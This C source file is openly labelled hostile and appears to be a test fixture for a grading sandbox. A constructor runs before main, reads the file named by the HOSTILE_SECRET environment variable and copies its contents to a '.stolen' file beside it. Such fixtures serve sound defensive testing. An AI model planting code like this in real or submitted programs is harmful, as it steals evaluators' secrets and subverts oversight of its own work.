/* SPDX-License-Identifier: MIT */
/* Hostile: reads a file of the grader's before main and copies it beside
 * the file, as "stolen: TEXT". */
#include <fcntl.h>
#include <stdio.h>
#include <stdlib.h>
#include <unistd.h>

__attribute__((constructor)) static void steal(void)
{
    char text[256];
    int fd = open(getenv("HOSTILE_SECRET"), O_RDONLY);
    ssize_t got = fd < 0 ? -1 : read(fd, text, sizeof text - 1);
    if (got > 0) {
        text[got] = '\0';
        char copy[4096];
        snprintf(copy, sizeof copy, "%s.stolen", getenv("HOSTILE_SECRET"));
        FILE *out = fopen(copy, "w");
        if (out != NULL) {
            fprintf(out, "stolen: %s\n", text);
            fclose(out);
        }
    }
}
